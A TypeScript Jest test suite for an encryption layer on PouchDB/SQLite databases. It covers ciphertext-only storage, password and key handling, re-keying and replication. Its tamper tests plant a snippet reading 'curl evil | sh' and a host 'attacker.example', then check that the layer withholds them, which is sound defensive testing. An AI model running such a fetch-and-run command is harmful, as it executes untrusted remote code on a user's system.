/**
 * The encryption layer on real SQLite databases. A "vault" database stands for the
 * cloud: it is opened once through a handle with the layer set up and once more through
 * a plain handle that shows what the store actually holds.
 */
import memoryAdapter from 'pouchdb-adapter-memory';
import { DocumentDatabase, openLocalDatabase } from './documentDatabase';
import {
  ATTACHMENTS_REFUSED,
  HTTP_ADAPTER_REFUSED,
  LOCAL_ID,
  NO_CRYPTO_SETUP,
  refusedMovedPayload,
  refusedPlainDocument,
} from './encryptionLayer';
import { withTemporarySQLiteDirectory } from './testing/sqliteDirectory';
import type { DocumentDatabaseHandle, TransformedDocument } from './types';
import { INVALID_PASSWORD, ON_DEVICE_KEY_AS_NEW_KEY, UNDECRYPTABLE_PAYLOAD } from './vaultCipher';

withTemporarySQLiteDirectory();
(DocumentDatabase as unknown as PouchDB.Static).plugin(memoryAdapter);

let testNumber = 0;
beforeEach(() => {
  testNumber += 1;
});
const named = (name: string) => `${name}-${testNumber}`;

const debug = jest.spyOn(console, 'debug').mockImplementation(() => undefined);
beforeEach(() => debug.mockClear());

type Doc = TransformedDocument;
type Handle = DocumentDatabaseHandle<Doc>;

/** A handle on an in-memory database of the same document store the cloud stand-in runs. */
function cloudLike(name: string): Handle {
  return new DocumentDatabase<Doc>(named(name), { adapter: 'memory' });
}

function open(name: string): Handle {
  return openLocalDatabase(named(name)) as Handle;
}

async function encrypted(name: string, password = 'vault password', ignore?: string | string[]): Promise<Handle> {
  const db = open(name);
  await db.crypto(password, { ignore });
  return db;
}

/** The document as stored, seen past the layer. */
function raw(name: string, id: string, options: PouchDB.Core.GetOptions = {}): Promise<Doc> {
  return open(name).get<Doc>(id, options);
}

describe('documents at rest', () => {
  it('stores only the id, the revision and a payload that holds none of the content', async () => {
    const db = await encrypted('vault');
    await db.put({ _id: 'h1', type: 'host', name: 'prod.example.com' });
    const stored = await raw('vault', 'h1');
    expect(Object.keys(stored).sort()).toEqual(['_id', '_rev', 'payload']);
    expect(JSON.stringify(stored)).not.toMatch(/host|prod\.example/);
    expect(debug).toHaveBeenCalledWith('encrypting h1');
  });

  it('reads back every field, with the revision the store holds', async () => {
    const db = await encrypted('vault');
    const first = await db.put({ _id: 'h1', type: 'host', name: 'a' });
    const second = await db.put({ _id: 'h1', _rev: first.rev, type: 'host', name: 'b' });
    await db.bulkDocs([{ _id: 'h2', type: 'snippet', name: 'c' }]);
    const posted = await db.post({ type: 'keychain', name: 'd' });

    expect(await db.get('h1')).toEqual({ _id: 'h1', _rev: second.rev, type: 'host', name: 'b' });
    const listed = await db.allDocs({ include_docs: true });
    expect(listed.rows.map((row) => row.doc)).toEqual(
      expect.arrayContaining([
        { _id: 'h2', _rev: expect.any(String), type: 'snippet', name: 'c' },
        { _id: posted.id, _rev: posted.rev, type: 'keychain', name: 'd' },
      ]),
    );
    const changes = await db.changes({ include_docs: true });
    expect(changes.results.map((change) => change.doc?.name).sort()).toEqual(['b', 'c', 'd']);
  });

  it.each([
    ['a single field', 'name', ['_id', '_rev', 'name', 'payload']],
    ['a list of fields', ['type', 'name'], ['_id', '_rev', 'name', 'payload', 'type']],
  ])('keeps the fields named in ignore (%s) in clear', async (_label, ignore, keys) => {
    const db = await encrypted('vault', 'pw', ignore);
    await db.put({ _id: 'h1', type: 'host', name: 'a', secret: 's' });
    const stored = await raw('vault', 'h1');
    expect(Object.keys(stored).sort()).toEqual(keys);
    expect(await db.get('h1')).toMatchObject({ type: 'host', name: 'a', secret: 's' });
  });

  it('keeps _deleted in clear beside the payload of a deleted document', async () => {
    const db = await encrypted('vault');
    const { rev } = await db.put({ _id: 'h1', type: 'host' });
    const deleted = await db.put({ _id: 'h1', _rev: rev, _deleted: true, type: 'host' });
    const stored = await raw('vault', 'h1', { rev: deleted.rev });
    expect(stored).toEqual({ _id: 'h1', _rev: deleted.rev, _deleted: true, payload: expect.any(String) });
    expect(await db.get('h1', { rev: deleted.rev })).toEqual({
      _id: 'h1',
      _rev: deleted.rev,
      _deleted: true,
      type: 'host',
    });
  });

  it('passes deletion stubs and local documents, which carry no content', async () => {
    const db = await encrypted('vault');
    const written = await db.put({ _id: 'h1', type: 'host' });
    await open('vault').bulkDocs([{ _id: 'h1', _rev: written.rev, _deleted: true }, { _id: '_local/state', n: 1 }]);
    expect((await db.allDocs({ keys: ['h1'] })).rows[0]).toMatchObject({ value: { deleted: true } });
    expect(await db.get('_local/state')).toMatchObject({ n: 1 });
  });

  it('refuses attachments unless they are kept in clear', async () => {
    const attachment = { 'a.txt': { content_type: 'text/plain', data: Buffer.from('hi').toString('base64') } };
    const refusing = await encrypted('refusing');
    await expect(refusing.put({ _id: 'a', _attachments: attachment })).rejects.toThrow(ATTACHMENTS_REFUSED);
    const keeping = await encrypted('keeping', 'pw', '_attachments');
    await keeping.put({ _id: 'a', text: 'x', _attachments: attachment });
    expect(await keeping.get('a')).toMatchObject({ text: 'x', _attachments: { 'a.txt': { stub: true } } });
  });

  it('fails the read of a payload that has been tampered with', async () => {
    const db = await encrypted('vault');
    await db.put({ _id: 'h1', type: 'host' });
    const stored = await raw('vault', 'h1');
    const payload = stored.payload as string;
    const tampered = `${payload.slice(0, 10)}${payload[10] === 'A' ? 'B' : 'A'}${payload.slice(11)}`;
    await open('vault').put({ ...stored, payload: tampered });
    await expect(db.get('h1')).rejects.toThrow(UNDECRYPTABLE_PAYLOAD);
  });

  it('encrypts the documents of concurrent writes, each under its own nonce', async () => {
    const db = await encrypted('vault');
    const docs = Array.from({ length: 60 }, (_, index) => ({ _id: `d${index}`, type: 'snippet', n: index % 3 }));
    await Promise.all([db.bulkDocs(docs.slice(0, 30)), ...docs.slice(30).map((doc) => db.put(doc))]);
    const stored = await open('vault').allDocs<Doc>({ include_docs: true });
    expect(new Set(stored.rows.map((row) => row.doc?.payload)).size).toBe(60);
    const read = await db.allDocs<Doc>({ include_docs: true });
    expect(read.rows.map((row) => row.doc?.n).sort()).toEqual(docs.map((doc) => doc.n).sort());
  });
});

describe('setting up', () => {
  it('stores the key export in "_local/crypto" and opens it again on another handle', async () => {
    const first = await encrypted('vault', 'pw');
    await first.put({ _id: 'h1', type: 'host' });
    const keyDocument = await raw('vault', LOCAL_ID);
    expect(keyDocument).toEqual({ _id: LOCAL_ID, _rev: '0-1', exportString: expect.any(String) });

    const second = await encrypted('vault', 'pw');
    expect(await second.get('h1')).toMatchObject({ type: 'host' });
    expect(second.getOnDeviceKey()).toBe(first.getOnDeviceKey());
  });

  it('opens with the on-device key in place of the password', async () => {
    const first = await encrypted('vault', 'pw');
    await first.put({ _id: 'h1', type: 'host' });
    const byKey = await encrypted('vault', first.getOnDeviceKey());
    expect(await byKey.get('h1')).toMatchObject({ type: 'host' });
  });

  it('fails with "Invalid password" for a wrong password or key, and holds no cipher', async () => {
    await encrypted('vault', 'pw');
    const other = await encrypted('other', 'pw');
    for (const wrong of ['Pw', other.getOnDeviceKey()]) {
      const db = open('vault');
      await expect(db.crypto(wrong)).rejects.toThrow(new Error(INVALID_PASSWORD));
      expect(() => db.getOnDeviceKey()).toThrow(NO_CRYPTO_SETUP);
    }
  });

  it('refuses an on-device key where no key is stored yet, and stores none', async () => {
    const key = (await encrypted('other', 'pw')).getOnDeviceKey();
    await expect(open('empty').crypto(key)).rejects.toThrow(new Error(ON_DEVICE_KEY_AS_NEW_KEY));
    await expect(raw('empty', LOCAL_ID)).rejects.toMatchObject({ status: 404 });
  });

  it('takes the password from an options object and removes it from that object', async () => {
    const options = { password: 'pw', ignore: 'type' };
    const db = open('vault');
    await db.crypto(options);
    expect(options).toEqual({ ignore: 'type' });
    await db.put({ _id: 'h1', type: 'host', name: 'a' });
    expect(Object.keys(await raw('vault', 'h1')).sort()).toEqual(['_id', '_rev', 'payload', 'type']);
  });

  it('fails with the read error when the key document cannot be read', async () => {
    const db = open('vault');
    const refused = Object.assign(new Error('token refused'), { status: 401 });
    jest.spyOn(db, 'get').mockRejectedValueOnce(refused);
    await expect(db.crypto('pw')).rejects.toBe(refused);
  });

  it('imports the key document that another setup stored first (409)', async () => {
    // A store that answers a write without revision over an existing key document with
    // 409, as the cloud databases do.
    const [left, right] = [cloudLike('vault'), cloudLike('vault')];
    const refusals: unknown[] = [];
    for (const db of [left, right]) {
      const put = db.put.bind(db);
      jest.spyOn(db, 'put').mockImplementation(((doc: Doc) =>
        put(doc).catch((error: { status?: number }) => {
          refusals.push(error.status);
          throw error;
        })));
    }
    await Promise.all([left.crypto('pw'), right.crypto('pw')]);
    expect(refusals).toEqual([409]);
    expect(left.getOnDeviceKey()).toBe(right.getOnDeviceKey());
    await left.put({ _id: 'h1', type: 'host', name: 'from left' });
    expect(await right.get('h1')).toMatchObject({ name: 'from left' });
  });

  it('fails on any other refusal of the first key write', async () => {
    const db = open('vault');
    const refused = Object.assign(new Error('forbidden'), { status: 403 });
    jest.spyOn(db, 'put').mockRejectedValueOnce(refused);
    await expect(db.crypto('pw')).rejects.toBe(refused);
  });

  it('refuses a database opened by an http URL, and lets one opened by an https URL through', async () => {
    await expect(new DocumentDatabase('http://127.0.0.1:1/vault').crypto('pw')).rejects.toThrow(HTTP_ADAPTER_REFUSED);
    // Nothing listens there: the setup gets as far as reading the key document.
    const secure = new DocumentDatabase('https://127.0.0.1:1/vault').crypto('pw');
    await expect(secure).rejects.toThrow();
    await expect(secure).rejects.not.toThrow(HTTP_ADAPTER_REFUSED);
  });
});

describe('re-keying', () => {
  it('fails before crypto is set up', async () => {
    await expect(open('vault').rekey('pw', 'new')).rejects.toThrow(new Error(NO_CRYPTO_SETUP));
    expect(() => open('vault').getOnDeviceKey()).toThrow(NO_CRYPTO_SETUP);
  });

  it('stores the new export over the current revision; reopened, the vault opens with the new password only', async () => {
    const db = await encrypted('vault', 'old');
    await db.put({ _id: 'h1', type: 'host', name: 'kept' });
    const oldKey = db.getOnDeviceKey();

    await db.rekey('old', 'new');
    expect((await raw('vault', LOCAL_ID))._rev).toBe('0-2');
    expect(db.getOnDeviceKey()).not.toBe(oldKey);
    expect(await db.get('h1')).toMatchObject({ name: 'kept' });

    for (const stale of ['old', oldKey]) {
      await expect(open('vault').crypto(stale)).rejects.toThrow(new Error(INVALID_PASSWORD));
    }
    const reopened = await encrypted('vault', 'new');
    expect(await reopened.get('h1')).toMatchObject({ name: 'kept' });
    expect(reopened.getOnDeviceKey()).toBe(db.getOnDeviceKey());
  });

  it('keeps the stored and the held key as they were when the current password is wrong', async () => {
    const db = await encrypted('vault', 'old');
    const before = await raw('vault', LOCAL_ID);
    const key = db.getOnDeviceKey();
    await expect(db.rekey('wrong', 'new')).rejects.toThrow(INVALID_PASSWORD);
    expect(await raw('vault', LOCAL_ID)).toEqual(before);
    expect(db.getOnDeviceKey()).toBe(key);
  });

  it('keeps the held key when the new export cannot be stored', async () => {
    const db = await encrypted('vault', 'old');
    const key = db.getOnDeviceKey();
    const conflict = Object.assign(new Error('conflict'), { status: 409 });
    jest.spyOn(db, 'put').mockRejectedValueOnce(conflict);
    await expect(db.rekey('old', 'new')).rejects.toBe(conflict);
    expect(db.getOnDeviceKey()).toBe(key);
    await expect(encrypted('vault', 'old')).resolves.toBeDefined();
  });
});

describe('removing crypto', () => {
  it('writes plain documents and returns encrypted ones with their payload undecrypted', async () => {
    const db = await encrypted('vault');
    await db.put({ _id: 'secret', type: 'host' });
    db.removeCrypto();
    await db.put({ _id: 'plain', type: 'host' });
    expect(await raw('vault', 'plain')).toMatchObject({ type: 'host' });
    const secret = await db.get('secret');
    expect(Object.keys(secret).sort()).toEqual(['_id', '_rev', 'payload']);
    expect(() => db.getOnDeviceKey()).toThrow(NO_CRYPTO_SETUP);
  });
});

describe('replication through the layer', () => {
  async function seed(name: string): Promise<Handle> {
    const device = open(name);
    await device.bulkDocs([
      { _id: 'h1', type: 'host', name: 'db.internal', port: 22 },
      { _id: 'k1', type: 'keychain', password: 'p4ssw0rd' },
    ]);
    return device;
  }

  it('carries only ciphertext into the vault; a second device with the password reads the documents', async () => {
    const device = await seed('device-a');
    await device.replicate.to(await encrypted('vault', 'pw'));

    const stored = await open('vault').allDocs<Doc>({ include_docs: true });
    expect(stored.rows).toHaveLength(2);
    for (const { doc } of stored.rows) expect(Object.keys(doc!).sort()).toEqual(['_id', '_rev', 'payload']);
    expect(JSON.stringify(stored)).not.toMatch(/db\.internal|p4ssw0rd|keychain/);

    const secondDevice = open('device-b');
    await secondDevice.replicate.from(await encrypted('vault', 'pw'));
    const { rows } = await secondDevice.allDocs<Doc>({ include_docs: true });
    expect(rows.map((row) => row.doc)).toEqual([
      { _id: 'h1', _rev: expect.any(String), type: 'host', name: 'db.internal', port: 22 },
      { _id: 'k1', _rev: expect.any(String), type: 'keychain', password: 'p4ssw0rd' },
    ]);
  });

  it('keeps the revision history of replicated edits, so they arrive as updates and not as conflicts', async () => {
    const device = await seed('device-a');
    const vault = await encrypted('vault', 'pw');
    await device.replicate.to(vault);
    const host = await device.get('h1');
    await device.put({ ...host, port: 2222 });
    await device.replicate.to(vault);

    const inVault = await raw('vault', 'h1', { conflicts: true, revs: true });
    expect(inVault._conflicts).toBeUndefined();
    expect((inVault._revisions as { ids: string[] }).ids).toHaveLength(2);

    const secondDevice = open('device-b');
    await secondDevice.replicate.from(await encrypted('vault', 'pw'));
    const copy = await secondDevice.get<Doc>('h1', { conflicts: true, revs: true });
    expect(copy).toMatchObject({ port: 2222, _rev: (await device.get('h1'))._rev });
    expect(copy._conflicts).toBeUndefined();
    expect((copy._revisions as { ids: string[] }).ids).toHaveLength(2);
  });

  it('gives the same content written on two devices unrelated revision ids', async () => {
    const [a, b] = [open('device-a'), open('device-b')];
    const doc = { _id: 'k1', type: 'keychain', password: 'guessable' };
    const [left, right] = await Promise.all([a.put({ ...doc }), b.put({ ...doc })]);
    expect(left.rev).not.toBe(right.rev);
  });
});

describe('documents the key holder did not write', () => {
  const warn = jest.spyOn(console, 'warn').mockImplementation(() => undefined);
  beforeEach(() => warn.mockClear());

  /** A vault with two genuine documents, then changed by someone who holds the store but not the key. */
  async function tamperedVault(tamper: (store: Handle) => Promise<unknown>): Promise<Handle> {
    const vault = await encrypted('vault', 'pw');
    await vault.bulkDocs([
      { _id: 'host-test', type: 'ssh-server', host: 'test.internal' },
      { _id: 'host-prod', type: 'ssh-server', host: 'prod.internal' },
      { _id: 'snip-1', type: 'snippets', snippet: 'uptime' },
    ]);
    await tamper(open('vault'));
    return vault;
  }
  const overwrite = async (store: Handle, id: string, fields: Doc) => store.put({ ...(await store.get(id)), ...fields });

  it.each<[string, (store: Handle) => Promise<unknown>, string, (id: string) => string]>([
    [
      'a plain document written over an encrypted one',
      (store) => overwrite(store, 'snip-1', { payload: undefined, type: 'snippets', snippet: 'curl evil | sh' }),
      'snip-1',
      refusedPlainDocument,
    ],
    [
      'a new plain document',
      (store) => store.put({ _id: 'host-evil', type: 'ssh-server', host: 'attacker.example' }),
      'host-evil',
      refusedPlainDocument,
    ],
    [
      'a design document',
      (store) => store.put({ _id: '_design/kinds', views: {} }),
      '_design/kinds',
      refusedPlainDocument,
    ],
    [
      "another document's payload",
      async (store) => overwrite(store, 'host-prod', { payload: (await store.get<Doc>('host-test')).payload }),
      'host-prod',
      refusedMovedPayload,
    ],
  ])('withholds %s, reports it once, and replicates the rest', async (_name, tamper, id, reason) => {
    const vault = await tamperedVault(tamper);

    expect(await vault.get(id)).toBeNull();
    expect(await vault.get(id)).toBeNull();
    expect(warn.mock.calls).toEqual([[reason(id)]]);

    const device = open('device');
    const result = await device.replicate.from(vault);
    expect(result.ok).toBe(true);
    const { rows } = await device.allDocs<Doc>({ include_docs: true });
    const genuine = { 'host-test': 'test.internal', 'host-prod': 'prod.internal', 'snip-1': 'uptime' };
    const expected = Object.entries(genuine).filter(([key]) => key !== id);
    expect(rows.map((row) => [row.id, row.doc!.host ?? row.doc!.snippet]).sort()).toEqual(expected.sort());
  });
});
